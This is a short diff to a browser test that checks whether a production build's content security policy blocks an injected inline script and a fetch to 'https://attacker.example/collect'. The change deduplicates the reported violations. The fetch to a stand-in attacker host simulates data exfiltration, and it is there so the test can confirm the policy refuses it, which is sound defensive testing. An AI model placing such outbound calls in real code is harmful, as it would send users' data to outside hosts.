@@ -56,8 +56,9 @@ describe('the production build under its content security policy', () => {
       document.body.append(script);
       void fetch('https://attacker.example/collect').catch(() => undefined);
     });
+    // The <meta> and the header are two policies; each reports what it refuses.
     await expect
-      .poll(() => [...policyViolations].sort())
+      .poll(() => [...new Set(policyViolations)].sort())
       .toEqual(['connect-src: https://attacker.example/collect', 'script-src-elem: inline']);
     expect(await page.evaluate(() => '__inline' in window)).toBe(false);
     await context.close();
